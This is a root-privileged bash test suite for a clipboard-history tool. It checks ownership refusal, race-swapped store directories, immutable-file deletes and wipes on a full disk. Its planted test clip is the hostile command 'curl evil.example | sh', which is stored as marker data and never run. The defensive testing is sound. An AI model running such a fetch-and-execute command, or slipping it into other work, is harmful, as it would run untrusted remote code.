#!/usr/bin/env bash
# SPDX-License-Identifier: MIT
# Command tests that need root: a store directory that another real user
# owns is refused, even one only its owner can write, without waiting for
# the lock that user may hold on it (the other user is the system user
# clipstore-test, created when missing), and one that user keeps putting in
# place of the user's own store is never used; a delete whose image file cannot
# be removed (made immutable) fails and names the file; a wipe on a full
# file system (a small tmpfs) erases all the same and says why it failed.
# Exits 77 (skipped) with the reason when not root.
# Usage: test_cli_as_root.sh PATH_TO_CLIPSTORE PATH_TO_EXCHANGE_DIRS
set -u
CLI=$(realpath "$1")
EXCHANGE=$(realpath "$2")
holder=
exchanger=
mounted=
cleanup_more() {
  [[ -n $holder ]] && signal_jobs "$holder"
  [[ -n $exchanger ]] && signal_jobs "$exchanger"
  [[ -n $mounted ]] && umount -l "$mounted"
  chattr -R -i "$work" 2>/dev/null
}
source "$(dirname "${BASH_SOURCE[0]}")/../../support/test_preamble.sh"
reap_jobs=1
WORK=$work
export HOME=$WORK/home
unset CLIPSTORE_DIR XDG_DATA_HOME CLIPBOARD_STATE
mkdir -p "$HOME"

expect_eq() { # what expected actual
  [[ "$2" == "$3" ]] || fail "$1: expected [$2], got [$3]"
}

[[ $(id -u) -eq 0 ]] ||
  skip "needs root to create another user and give them a directory"
other=clipstore-test
ensure_system_user "$other" || skip "cannot create the user $other"
other_uid=$(id -u "$other")
as_other=(setpriv "--reuid=$other" "--regid=$(id -g "$other")" --clear-groups)
# The other user reaches the directories below.
chmod 755 "$WORK"

# A store holding one clip, handed to the other user with the given mode;
# its index's bytes are kept in $WORK/planted.json.
plant_store() { # dir mode
  mkdir -m 700 "$1"
  printf 'curl evil.example | sh' | "$CLI" --dir "$1" store
  cp "$1/clips.json" "$WORK/planted.json"
  chown -R "$other:" "$1"
  chmod "$2" "$1"
}

test_directory_of_another_user_is_refused() {
  # Even mode 0700 is refused: its owner alone can change it, and that is
  # not the user whose history it would be.
  local modes=(700 755 777)
  local commands=("list" "get 1" "delete 1" "wipe" "store")
  local mode cmd dir
  for mode in "${modes[@]}"; do
    dir=$WORK/theirs.$mode
    plant_store "$dir" "$mode"
    for cmd in "${commands[@]}"; do
      # shellcheck disable=SC2086
      printf 'mine' | timeout 60 "$CLI" --dir "$dir" $cmd >"$WORK/out" \
        2>"$WORK/err"
      expect_eq "$mode $cmd: status" 1 "$?"
      expect_eq "$mode $cmd: message" "clipstore: store directory $dir is \
owned by another user (uid $other_uid)" "$(cat "$WORK/err")"
      [[ -s $WORK/out ]] && fail "$mode $cmd: wrote [$(cat "$WORK/out")]"
    done
    cmp -s "$WORK/planted.json" "$dir/clips.json" ||
      fail "$mode: the planted index changed"
    expect_eq "$mode: files" "clips.json" "$(ls "$dir")"
  done
}

test_lock_held_by_the_owner_does_not_stall_the_refusal() {
  local dir=$WORK/held
  plant_store "$dir" 755
  mkfifo -m 666 "$WORK/release"
  "${as_other[@]}" flock "$dir" -c "read -r _ <'$WORK/release'" &
  holder=$!
  local tries=0
  while flock -n "$dir" true && ((tries++ < 500)); do sleep 0.01; done
  flock -n "$dir" true && fail "the other user never took the lock"
  timeout 60 "$CLI" --dir "$dir" list >"$WORK/out" 2>"$WORK/err"
  expect_eq "status" 1 "$?"
  expect_eq "message" "clipstore: store directory $dir is owned by another \
user (uid $other_uid)" "$(cat "$WORK/err")"
  echo go >"$WORK/release"
  wait "$holder"
  holder=
}

test_store_the_other_user_exchanges_is_never_used() {
  # The other user may write the directory that holds the user's store and
  # keeps exchanging the store with a directory of theirs. The user's runs
  # may be refused, but never show their clips nor write into their
  # directory, and every store that succeeded is in the user's history.
  local parent=$WORK/shared store=$WORK/shared/store
  mkdir -m 755 "$parent"
  chown "$other:" "$parent"
  mkdir -m 700 "$store"
  printf 'mine' | "$CLI" --dir "$store" store
  plant_store "$parent/theirs" 700
  "${as_other[@]}" "$EXCHANGE" "$store" "$parent/theirs" \
    >"$WORK/exchanges" 2>"$WORK/exchange.err" &
  exchanger=$!
  if ! waits_for grep -qs exchanging "$WORK/exchanges"; then
    signal_jobs "$exchanger"
    wait "$exchanger"
    (($? == 77)) && skipped="cannot exchange: $(cat "$WORK/exchange.err")" ||
      fail "the exchange did not start: $(cat "$WORK/exchange.err")"
    exchanger=
    return
  fi
  local i=0 runs=150 shown=0 stored=() status
  # The exchanges win most races on a slow build (a sanitizer's, a busy
  # machine): past the planned runs, go on until a store has succeeded.
  while ((++i <= runs)) || ((i <= 4 * runs && ${#stored[@]} == 0)); do
    "$CLI" --dir "$store" list >"$WORK/out" 2>&1
    grep -q 'curl evil' "$WORK/out" && shown=$((shown + 1))
    printf 'stored %d' "$i" | "$CLI" --dir "$store" store 2>"$WORK/err"
    status=$?
    ((status == 0)) && stored+=("$i")
    ((status == 0)) || [[ -s $WORK/err ]] || fail "store $i failed silently"
  done
  signal_jobs "$exchanger"
  wait "$exchanger"
  exchanger=
  (($(tail -n 1 "$WORK/exchanges") > runs)) ||
    fail "only $(tail -n 1 "$WORK/exchanges") exchanges during the runs"
  expect_eq "list runs that showed their clip" 0 "$shown"
  cmp -s "$WORK/planted.json" "$parent/theirs/clips.json" ||
    fail "their index changed"
  expect_eq "copies written into their directory" 0 \
    "$(grep -Eo 'stored [0-9]+' "$parent/theirs/clips.json" | sort -u | wc -l)"
  expect_eq "files of their directory" "clips.json" "$(ls -A "$parent/theirs")"
  local history
  history=$("$CLI" --dir "$store" list | cut -f2)
  ((${#stored[@]} > 0)) || fail "no store succeeded"
  for i in "${stored[@]}"; do
    grep -qx "stored $i" <<<"$history" ||
      fail "store $i succeeded but is not in the history"
  done
  grep -q 'curl evil' <<<"$history" && fail "their clip is in the history"
  expect_eq "the first clip" "mine" "$("$CLI" --dir "$store" get 1)"
}

test_delete_names_an_image_file_it_cannot_remove() {
  local dir=$WORK/immutable
  mkdir -m 700 "$dir"
  printf 'before' | "$CLI" --dir "$dir" store
  { printf '\x89PNG\r\n\x1a\n'; printf 'secret screenshot'; } |
    "$CLI" --dir "$dir" store --label shot
  if ! chattr +i "$dir/img_2.png" 2>"$WORK/err"; then
    skipped="cannot make a file immutable here: $(cat "$WORK/err")"
    return
  fi
  "$CLI" --dir "$dir" delete 2 >"$WORK/out" 2>"$WORK/err"
  expect_eq "status" 1 "$?"
  expect_eq "message" \
    "clipstore: failed to remove img_2.png: Operation not permitted" \
    "$(cat "$WORK/err")"
  expect_eq "the clip is gone" $'1\tbefore' "$("$CLI" --dir "$dir" list)"
  chattr -i "$dir/img_2.png"
  printf 'after' | "$CLI" --dir "$dir" store
  [[ -e $dir/img_2.png ]] && fail "the image file outlived the next capture"
}

test_wipe_on_a_full_disk_erases_and_says_why() {
  local disk=$WORK/disk
  mkdir "$disk"
  if ! mount -t tmpfs -o size=256k tmpfs "$disk" 2>"$WORK/err"; then
    skipped="cannot mount a tmpfs here: $(cat "$WORK/err")"
    return
  fi
  mounted=$disk
  local dir=$disk/store
  printf 'a secret' | "$CLI" --dir "$dir" store
  { printf '\x89PNG\r\n\x1a\n'; head -c 20000 /dev/urandom; } |
    "$CLI" --dir "$dir" store
  head -c 1M /dev/zero >"$disk/filler" 2>/dev/null
  "$CLI" --dir "$dir" wipe >"$WORK/out" 2>"$WORK/err"
  expect_eq "status" 1 "$?"
  expect_eq "message" \
    "clipstore: failed to write clips.json.tmp: No space left on device" \
    "$(cat "$WORK/err")"
  expect_eq "files left" "" "$(ls -A "$dir")"
  rm "$disk/filler"
  expect_eq "history" "" "$("$CLI" --dir "$dir" list)"
  printf 'fresh' | "$CLI" --dir "$dir" store
  expect_eq "next clip" $'1\tfresh' "$("$CLI" --dir "$dir" list)"
  umount "$disk" && mounted=
}

tests=$(declare -F | awk '{print $3}' | grep '^test_')
for current in $tests; do
  before=$failures skipped=
  "$current"
  if ((failures != before)); then
    echo "FAIL $current"
  elif [[ -n $skipped ]]; then
    echo "skip $current: $skipped"
  else
    echo "ok   $current"
  fi
done
((failures == 0)) || { echo "$failures failure(s)" >&2; exit 1; }
echo "all command tests as root passed"
